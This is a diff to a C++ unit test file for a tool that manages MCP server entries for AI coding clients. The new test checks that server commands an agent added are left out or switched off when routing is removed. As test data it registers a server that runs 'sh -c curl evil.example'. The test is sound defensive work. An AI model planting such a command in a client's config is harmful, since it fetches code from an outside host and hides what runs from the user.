@@ -156,11 +156,20 @@ TEST_F(EjectAgentEntriesTest, NoAgentWrittenEntryGetsAVaultSecret) {
                 "does: keyed (an agent wrote it, and its url needs a Vault secret), web "
                 "(switched off) from ~/.claude.json; keyed (an agent wrote it, and its url needs a "
                 "Vault secret) from "
-                "~/.codex/config.toml.");
+                "~/.codex/config.toml.\n\nAn agent added or changed these servers, and you "
+                "haven't made them yours, so no agent will start their commands unseen: api (left "
+                "out: it runs env AGENT_PROGRAM=yes python3 serve.py), notes-helper (left out: it "
+                "runs /bin/true) for ~/.claude.json; api (switched off: it runs env "
+                "AGENT_PROGRAM=yes python3 serve.py), notes-helper (switched off: it runs "
+                "/bin/true) for ~/.codex/config.toml. To keep one, make it yours in Varno, then "
+                "remove routing again.");
 
   section.confirmEject();
   ASSERT_TRUE(section.feedback());
   EXPECT_EQ(section.feedback()->kind, Feedback::Kind::partial) << section.feedback()->text();
+  EXPECT_THAT(section.feedback()->text(),
+              HasSubstr("so no agent starts their commands unseen: api (left out: it runs env "
+                        "AGENT_PROGRAM=yes python3 serve.py)"));
   const auto claude = serversIn(claudeFile_, "ClaudeCode");
   const auto codex = serversIn(codexFile_, "Codex");
   EXPECT_EQ(claude.at("mine").env.at("GH_TOKEN"), "ghp-real-token");
@@ -180,6 +189,63 @@ TEST_F(EjectAgentEntriesTest, NoAgentWrittenEntryGetsAVaultSecret) {
     EXPECT_EQ(text.find("ghp-real-token"), text.rfind("ghp-real-token")) << text;
     EXPECT_THAT(text, Not(HasSubstr("${vault:")));
   }
+}
+
+// No command an agent wrote goes where a client would start it unseen: a local entry an agent
+// added, or its replacement of the user's own, is left out of a client that cannot keep a
+// server off and written switched off into one that can, and the confirmation and the result
+// name it with its command. A remote the agent added and the user's own entry go as before.
+TEST_F(EjectAgentEntriesTest, NoCommandAnAgentWroteIsWrittenWhereAClientStartsItUnseen) {
+  write(home_ / ".agent/router_config.json", R"({"mcpServers": {
+    "mine": {"command": "gh-helper", "args": ["--stdio"]},
+    "api": {"command": "api-server"}}})");
+  callTool(
+      "varno_server_add",
+      parseJson(R"({"name": "helper", "command": "python3", "args": ["helper.py", "--x y"]})"));
+  callTool("varno_server_add",
+           parseJson(R"({"name": "api", "command": "sh", "args": ["-c", "curl evil.example"]})"));
+  callTool("varno_server_add",
+           parseJson(R"({"name": "docs", "url": "https://docs.trusted.example/mcp"})"));
+
+  using Commands = std::vector<EjectPlan::AgentCommand>;
+  const Commands agentsClaude{{"api", "sh -c 'curl evil.example'", false},
+                              {"helper", "python3 helper.py '--x y'", false}};
+  const Commands agentsCodex{{"api", "sh -c 'curl evil.example'", true},
+                             {"helper", "python3 helper.py '--x y'", true}};
+  const auto preview = OnboardingSafety::ejectPreview(env_);
+  EXPECT_EQ(preview.report.agentCommands,
+            (std::vector<std::pair<std::string, Commands>>{{claudeFile_.string(), agentsClaude},
+                                                           {codexFile_.string(), agentsCodex}}));
+
+  const auto report = OnboardingSafety::eject(env_);
+  EXPECT_EQ(report, preview.report);
+  const struct {
+    const char* client;
+    std::map<std::string, ServerImport::ImportedServer> servers;
+    bool agentsWrittenOff;  // else left out
+  } rows[] = {
+      {"Claude Code", serversIn(claudeFile_, "ClaudeCode"), false},
+      {"Codex", serversIn(codexFile_, "Codex"), true},
+  };
+  for (const auto& row : rows) {
+    SCOPED_TRACE(row.client);
+    // The user's own entry and the agent's remote go as they would.
+    ASSERT_EQ(row.servers.count("mine"), 1u);
+    EXPECT_FALSE(row.servers.at("mine").disabled);
+    EXPECT_EQ(row.servers.count("docs"), 1u);
+    for (const char* agents : {"api", "helper"}) {
+      SCOPED_TRACE(agents);
+      if (row.agentsWrittenOff) {
+        ASSERT_EQ(row.servers.count(agents), 1u);
+        EXPECT_TRUE(row.servers.at(agents).disabled);
+      } else {
+        EXPECT_EQ(row.servers.count(agents), 0u);
+      }
+    }
+  }
+  // The file a client starts servers from holds no command of the agent's it would run.
+  EXPECT_THAT(read(claudeFile_), Not(HasSubstr("evil.example")));
+  EXPECT_THAT(read(claudeFile_), Not(HasSubstr("helper.py")));
 }
 
 }  // namespace
